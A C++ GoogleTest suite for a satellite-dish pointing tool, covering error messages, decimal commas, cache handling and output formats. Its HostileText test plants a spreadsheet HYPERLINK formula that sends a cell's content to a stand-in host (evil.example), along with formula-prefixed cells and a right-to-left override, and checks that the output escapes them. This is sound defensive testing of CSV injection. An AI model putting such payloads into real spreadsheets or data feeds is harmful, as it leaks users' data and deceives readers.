// Answers that must not mislead: a site typed in a map's order, numbers
// written with a decimal comma, --max-age over the cache's elements, and a
// chart that would land on the cache.
#include <gtest/gtest.h>

#include <fstream>
#include <iterator>
#include <map>
#include <string>
#include <string_view>
#include <vector>

#include "common/utf8.h"
#include "dishpoint/model/update.h"
#include "dishpoint/program.h"
#include "fake_console.h"

namespace {

const std::string kTry = "Try 'dishpoint --help'.\n";
// The cache's folder as the system names it: XDG_CACHE_HOME's on Unix,
// LOCALAPPDATA's on Windows, and its files in it.
#ifdef _WIN32
constexpr bool kWindows = true;
constexpr const char* kCacheVariable = "LOCALAPPDATA";
constexpr const char* kCacheHome = "C:\\Users\\ann\\AppData\\Local";
#else
constexpr bool kWindows = false;
constexpr const char* kCacheVariable = "XDG_CACHE_HOME";
constexpr const char* kCacheHome = "/home/ann/.cache";
#endif
const lookangle::dish::CachePaths kPaths = *lookangle::dish::cache_paths(
    kWindows ? nullptr : kCacheHome, nullptr, kWindows ? kCacheHome : nullptr, kWindows);
const std::string kCache = kPaths.elements;

struct Outcome {
  int status;
  std::string out;
  std::string err;
};

std::string sample(const char* name) {
  std::ifstream file(std::string(SAMPLE_ELEMENTS) + "/" + name, std::ios::binary);
  return {std::istreambuf_iterator<char>(file), std::istreambuf_iterator<char>()};
}

// A run at a fixed time over a console with the sample elements as the
// file "geo.tle" and, with `cached`, in the cache that --update fills.
Outcome run(std::vector<std::string_view> args, bool cached = false, std::string input = {}) {
  FakeConsole console;
  console.files["geo.tle"] = sample("geo-sample.tle");
  console.variables[kCacheVariable] = kCacheHome;
  if (cached) {
    console.files[kCache] = sample("geo-sample.json");
  }
  console.input = std::move(input);
  args.insert(args.begin(), "--time=2026-12-24T12:00Z");
  const int status = lookangle::dish::run_dishpoint(console, args);
  return {status, console.output, console.errors};
}

// The text between `before` and the next of `after` in `text`, from `from`.
std::string between(const std::string& text, std::string_view before, std::string_view after) {
  const std::size_t start = text.find(before);
  if (start == std::string::npos) {
    return {};
  }
  const std::size_t from = start + before.size();
  return text.substr(from, text.find(after, from) - from);
}

// London, from a map (latitude first) and in dishpoint's order, each
// followed through every suggestion the refusal prints: each gives the
// site it says it gives, and a run that reads two bare numbers by
// --positive says the order it read them in.
TEST(MapOrder, TwoBareNumbersAreRefusedWithEveryOrderSpelledOut) {
  struct Case {
    std::string_view first;
    std::string_view second;
    std::string map;       // the suggestion for a map's order, one operand
    std::string map_both;  // the same in dishpoint's order, with letters
    std::string typed;     // the order as typed, east; and west
    std::string typed_west;
  };
  const Case cases[] = {
      // As a map gives London: latitude first.
      {"51.5034", "-0.1276", "51.5034,-0.1276", "0.1276W 51.5034N", "51.5034E 0.1276S",
       "51.5034W 0.1276S"},
      // As dishpoint takes it: longitude first.
      {"-0.1276", "51.5034", "-0.1276,51.5034", "51.5034E 0.1276S", "0.1276W 51.5034N",
       "0.1276E 51.5034N"},
  };
  // Each site spelled independently of the message: letters, and the map's form.
  const Outcome london = run({"28.2E", "0.1276W", "51.5034N"});
  ASSERT_EQ(london.status, 0) << london.err;
  EXPECT_NE(london.out.find("Observer:         51.5034\u00B0N 0.1276\u00B0W"), std::string::npos)
      << london.out;
  const Outcome somalia = run({"28.2E", "-0.1276,51.5034"});
  ASSERT_EQ(somalia.status, 0) << somalia.err;
  EXPECT_NE(somalia.out.find("Observer:         0.1276\u00B0S 51.5034\u00B0E"), std::string::npos)
      << somalia.out;
  for (const Case& c : cases) {
    const Outcome refused = run({"28.2E", c.first, c.second});
    EXPECT_EQ(refused.status, 2);
    EXPECT_EQ(refused.err, "dishpoint: observer longitude \"" + std::string(c.first) +
                               "\": LONGITUDE comes before LATITUDE: for a map's latitude first "
                               "write " +
                               c.map + " (or " + c.map_both + "); for the order as typed write " +
                               c.typed + " or " + c.typed_west + ", or say --positive=east\n" +
                               kTry);
    // Every suggestion as printed.
    const std::string map = between(refused.err, "latitude first write ", " (or ");
    const std::string map_both = between(refused.err, " (or ", ")");
    const std::string typed = between(refused.err, "as typed write ", " or ");
    ASSERT_EQ(map, c.map);
    ASSERT_EQ(map_both, c.map_both);
    ASSERT_EQ(typed, c.typed);
    const bool map_order = c.first == "51.5034";
    const Outcome& map_site = map_order ? london : somalia;
    const Outcome& typed_site = map_order ? somalia : london;
    const Outcome by_map = run({"28.2E", map});
    EXPECT_EQ(by_map.out, map_site.out) << map;
    EXPECT_EQ(by_map.err, "") << map;
    const std::string lon = map_both.substr(0, map_both.find(' '));
    const std::string lat = map_both.substr(map_both.find(' ') + 1);
    EXPECT_EQ(run({"28.2E", lon, lat}).out, map_site.out) << map_both;
    const std::string typed_lon = typed.substr(0, typed.find(' '));
    const std::string typed_lat = typed.substr(typed.find(' ') + 1);
    const Outcome as_typed = run({"28.2E", typed_lon, typed_lat});
    EXPECT_EQ(as_typed.out, typed_site.out) << typed;
    EXPECT_EQ(as_typed.err, "") << typed;
    // --positive=east: the order as typed, said.
    const Outcome positive = run({"--positive=east", "28.2E", c.first, c.second});
    EXPECT_EQ(positive.status, 0) << positive.err;
    EXPECT_EQ(positive.out, typed_site.out);
    EXPECT_EQ(positive.err, "dishpoint: observer " + std::string(c.first) + " " +
                                std::string(c.second) + " read as LONGITUDE LATITUDE: " + typed +
                                " (a map's latitude first is one operand: " + c.map + ")\n");
    // --list takes the same rule.
    const Outcome list = run({"--list", "-e", "geo.tle", c.first, c.second});
    EXPECT_EQ(list.status, 2);
    EXPECT_TRUE(list.err.starts_with("dishpoint: observer longitude \"" + std::string(c.first) +
                                     "\": LONGITUDE comes before LATITUDE"))
        << list.err;
  }
  // A first number beyond 90 is no latitude, the same two numbers no
  // order: the plain refusal, and no note.
  EXPECT_EQ(
      run({"28.2E", "120", "10"}).err,
      "dishpoint: observer longitude \"120\": write 120E or 120W, or say --positive=east\n" + kTry);
  EXPECT_EQ(run({"--positive=east", "28.2E", "10", "10"}).err, "");
  EXPECT_EQ(run({"28.2E", "0", "0"}).err, "");
}

// Every number the command line takes, operands and option values, says
// how to write a decimal comma.
TEST(DecimalCommas, EveryNumberOfTheCommandLineSaysWriteAPoint) {
  struct Case {
    std::vector<std::string_view> args;
    std::string err;
  };
  const std::string site[] = {"28.2E", "2.24W", "53.48N"};
  const Case cases[] = {
      {{"28.2E", "2,24W", "53,48N"}, "observer longitude \"2,24W\": write 2.24W"},
      {{"28.2E", "2.24W", "53,48N"}, "observer latitude \"53,48N\": write 53.48N"},
      {{"28.2E", "2,24", "53,48"}, "observer longitude \"2,24\": write 2.24"},
      {{"28,2E", "2.24W", "53.48N"}, "satellite longitude \"28,2E\": write 28.2E"},
      {{"-e", "geo.tle", "28,2E", "2.24W", "53.48N"}, "satellite longitude \"28,2E\": write 28.2E"},
      {{"--list", "-e", "geo.tle", "2,24W", "53.48N"}, "observer longitude \"2,24W\": write 2.24W"},
      {{"--dish=0,6", site[0], site[1], site[2]}, "--dish \"0,6\": write 0.6"},
      {{"--beamwidth=2,5", site[0], site[1], site[2]}, "--beamwidth \"2,5\": write 2.5"},
      {{"--frequency=11,7", site[0], site[1], site[2]}, "--frequency \"11,7\": write 11.7"},
      {{"-H", "1,5", site[0], site[1], site[2]}, "--height \"1,5\": write 1.5"},
      {{"--focal=0,4", site[0], site[1], site[2]}, "--focal \"0,4\": write 0.4"},
      {{"--max-age=1,5", "-e", "geo.tle", site[0], site[1], site[2]},
       "--max-age \"1,5\": write 1.5"},
      {{"-m", "2,5", site[0], site[1], site[2]}, "--mask \"2,5\": write 2.5"},
      {{"--offset=22,6", site[0], site[1], site[2]}, "--offset \"22,6\": write 22.6"},
      {{"-d", "2,5E", site[0], site[1], site[2]}, "--declination \"2,5E\": write 2.5E"},
      {{"--obstacle=10,5:3", site[0], site[1], site[2]}, "--obstacle \"10,5:3\": write 10.5:3"},
      {{"--track=1,5h", site[0], site[1], site[2]}, "--track \"1,5h\": write 1.5h"},
  };
  for (const Case& c : cases) {
    const Outcome outcome = run(c.args);
    EXPECT_EQ(outcome.status, 2) << c.err;
    EXPECT_EQ(outcome.err, "dishpoint: " + c.err + " (a point, not a comma)\n" + kTry);
  }
  // A map's site keeps its comma.
  EXPECT_EQ(run({"28.2E", "53.48,-2.24"}).status, 0);
}

// --max-age holds the cache's elements as it holds a file's, for a look, a
// batch and --list; without elements at all it is still refused.
TEST(MaxAge, HoldsTheCachesElements) {
  const std::vector<std::string_view> site = {"0:7:12W", "51:30N"};
  const Outcome look = run({"--max-age=none", "sample inclined", site[0], site[1]}, true);
  EXPECT_EQ(look.status, 0) << look.err;
  EXPECT_NE(look.out.find("Elements:         cache"), std::string::npos) << look.out;
  EXPECT_EQ(run({"--max-age=1", "sample inclined", site[0], site[1]}, true).status, 1);
  const Outcome list = run({"--list", "--max-age=none", site[0], site[1]}, true);
  EXPECT_EQ(list.status, 0) << list.err;
  const Outcome batch = run({"-b", "--max-age=30"}, true, "\"sample inclined\" 0:7:12W 51:30N\n");
  EXPECT_EQ(batch.status, 0) << batch.err;
  EXPECT_EQ(run({"--max-age=none", "19.2E", site[0], site[1]}).status, 2);
}

// A chart never lands on the cache's elements or its record.
TEST(ChartFile, NeverTheCache) {
  for (const std::string& file : {kCache, kPaths.record}) {
    FakeConsole console;
    console.variables[kCacheVariable] = kCacheHome;
    console.files[kCache] = sample("geo-sample.json");
    console.files[kPaths.record] = "fetched 1\n";
    const std::vector<std::string_view> args = {
        "--time=2026-12-24T12:00Z", "--svg", file, "19.2E", "0:7:12W", "51:30N"};
    EXPECT_EQ(lookangle::dish::run_dishpoint(console, args), 2) << file;
    // The path as messages quote it (a Windows path's \ escaped).
    EXPECT_NE(console.errors.find("--svg " + lookangle::quoted(file) + " is the cache"),
              std::string::npos)
        << console.errors;
    EXPECT_EQ(console.files[kCache], sample("geo-sample.json"));
  }
}

// A satellite below the horizon has no motor angle and no face tilt, in
// any format: each says it is below the horizon, or leaves the figure out.
TEST(BelowTheHorizon, NoMotorAngleNorFaceTilt) {
  const std::vector<std::string_view> below = {"--motor", "--offset=20", "120E", "0:7:12W",
                                               "51:30N"};
  struct Case {
    std::string_view format;
    std::vector<std::string> present;
    std::vector<std::string> absent;
  };
  const Case cases[] = {
      {"text",
       {"Face tilt:        none: the satellite is below the horizon\n",
        "Motor angle:      none: the satellite is below the horizon\n",
        "Polar mount:      modified polar, axis elevation 51.50\u00B0"},
       {"east of the meridian", "forward from vertical", "back from vertical"}},
      {"json",
       {R"("face_tilt":null,"motor":{"mount":"modified-polar","axis_elevation":51.5,)",
        R"("angle":null,"direction":"below_horizon","error":null,"within_beam":null})"},
       {R"("direction":"east")"}},
      {"csv", {",false,0,", ",20,,modified-polar,51.5,7.413175209679764,,,,,\n"}, {}},
  };
  for (const Case& c : cases) {
    std::vector<std::string_view> args = {"-f", c.format, "--beamwidth=3"};
    args.insert(args.end(), below.begin(), below.end());
    const Outcome outcome = run(args);
    EXPECT_EQ(outcome.status, 0) << outcome.err;
    for (const std::string& text : c.present) {
      EXPECT_NE(outcome.out.find(text), std::string::npos) << c.format << ": " << text << "\n"
                                                           << outcome.out;
    }
    for (const std::string& text : c.absent) {
      EXPECT_EQ(outcome.out.find(text), std::string::npos) << c.format << ": " << text;
    }
  }
  // Above the horizon both are there.
  const Outcome above = run({"--motor", "--offset=20", "28.2E", "0:7:12W", "51:30N"});
  EXPECT_NE(above.out.find("Motor angle:      "), std::string::npos);
  EXPECT_EQ(above.out.find("none: the satellite is below"), std::string::npos) << above.out;
  // --list's columns.
  const Outcome list = run({"--list", "-e", "geo.tle", "--motor", "0:7:12W", "51:30N"});
  EXPECT_EQ(list.status, 0) << list.err;
}

// Elements whose name and id a spreadsheet would run, a terminal would
// turn, or an XML reader would refuse.
std::string hostile_elements() {
  std::string json = sample("geo-sample.json");
  const auto rename = [&json](std::string_view from, std::string_view to) {
    json.replace(json.find(from), from.size(), to);
  };
  rename(R"("SAMPLE STATIONARY 19.2E")",
         R"x("=HYPERLINK(\"http://evil.example/?\"&A2,\"Astra\")")x");
  rename(R"("2026-901A")", R"("+2026-901A")");
  rename(R"("SAMPLE INCLINED 64.5E")", "\"EVIL \u202ERTSA \uFFFE\uFFFF END\"");
  return json;
}

Outcome hostile_run(std::vector<std::string_view> args, std::string input = {}) {
  FakeConsole console;
  console.files["hostile.json"] = hostile_elements();
  console.input = std::move(input);
  args.insert(args.begin(), {"--time=2026-12-24T12:00Z", "-e", "hostile.json"});
  const int status = lookangle::dish::run_dishpoint(console, args);
  return {status, console.output, console.errors};
}

TEST(HostileText, NeitherFormulasNorTurnedTextNorCharactersXmlRefuses) {
  // CSV: the cells from outside start with a quote; the program's own
  // negative numbers stay numbers.
  const Outcome csv = hostile_run({"-f", "csv", "99901", "0:7:12W", "51:30N"});
  ASSERT_EQ(csv.status, 0) << csv.err;
  EXPECT_NE(csv.out.find(R"x(,"'=HYPERLINK(""http://evil.example/?""&A2,""Astra"")",99901,)x"
                         "'+2026-901A,"),
            std::string::npos)
      << csv.out;
  EXPECT_NE(csv.out.find(",51.5,-0.12,0,"), std::string::npos) << csv.out;
  struct Carried {
    std::string value;
    std::string cell;
  };
  const Carried carried[] = {
      {"=1+1", "'=1+1"},         {"+44 20 7946 0000", "'+44 20 7946 0000"},
      {"-2+3", "'-2+3"},         {"@SUM(A1)", "'@SUM(A1)"},
      {"\"\tx\"", "'\tx"},       {"plain", "plain"},
      {"\"=a,b\"", "\"'=a,b\""},
  };
  for (const Carried& c : carried) {
    const Outcome batch = hostile_run({"-b"},
                                      "satellite,longitude,latitude,note\n"
                                      "19.2E,0:7:12W,51:30N," +
                                          c.value + "\n");
    EXPECT_EQ(batch.status, 0) << batch.err;
    EXPECT_TRUE(batch.out.ends_with(",2,," + c.cell + "\n")) << c.value << "\n" << batch.out;
  }
  // A ";" sheet comes back in its own style, its cells from outside as safe.
  const Outcome semicolons = hostile_run({"-b", "--separator=;"},
                                         "satellite;longitude;latitude;note\n"
                                         "19.2E;0:7:12W;51:30N;=1+1\n");
  EXPECT_EQ(semicolons.status, 0) << semicolons.err;
  EXPECT_TRUE(semicolons.out.ends_with(";2;;'=1+1\n")) << semicolons.out;
  EXPECT_NE(semicolons.out.find(";-0,12;"), std::string::npos) << semicolons.out;
  // Text: the override escaped, as a control character is.
  const Outcome text = hostile_run({"99902", "0:7:12W", "51:30N"});
  EXPECT_NE(text.out.find("Satellite:        EVIL \\xE2\\x80\\xAERTSA"), std::string::npos)
      << text.out;
  EXPECT_EQ(text.out.find("\u202E"), std::string::npos);
  // The chart: the non-characters replaced, in a name and in a title.
  const Outcome chart =
      hostile_run({"--svg=-", "--title=T \uFFFE\x01 x", "99902", "0:7:12W", "51:30N"});
  ASSERT_EQ(chart.status, 0) << chart.err;
  for (const std::string_view bad : {"\uFFFE", "\uFFFF", "\x01"}) {
    EXPECT_EQ(chart.out.find(bad), std::string::npos);
  }
  EXPECT_NE(chart.out.find(">T \uFFFD\\x01 x<"), std::string::npos) << chart.out;
  EXPECT_NE(chart.out.find("RTSA \uFFFD\uFFFD END"), std::string::npos) << chart.out;
}

// The option rules' pairs the suite had not held: each refusal, whole.
TEST(OptionRules, PairsThatGoTogetherOnlyOneWay) {
  struct Case {
    std::vector<std::string_view> args;
    std::string err;
  };
  const Case cases[] = {
      {{"-f", "csv", "--track=1h", "--sun-outage", "--beamwidth=3", "19.2E", "0:7:12W", "51:30N"},
       "--sun-outage, --sun-bearing and --track make different CSV rows: ask for one at a time, "
       "or use --format=json"},
      {{"--list", "-e", "geo.tle", "-f", "text", "--sun-outage", "--beamwidth=3", "0:7:12W",
        "51:30N"},
       "--sun-outage is not shown in --list's table: use --format=json or --format=csv with it"},
      {{"--ca-file=/etc/proxy-ca.pem", "19.2E", "0:7:12W", "51:30N"},
       "--ca-file goes with --update"},
      {{"--update", "--batch"}, "--batch cannot be used with --update: update first, then look"},
  };
  for (const Case& c : cases) {
    const Outcome outcome = run(c.args);
    EXPECT_EQ(outcome.status, 2) << c.err;
    EXPECT_EQ(outcome.out, "") << c.err;
    EXPECT_EQ(outcome.err, "dishpoint: " + c.err + "\n" + kTry);
  }
}

}  // namespace
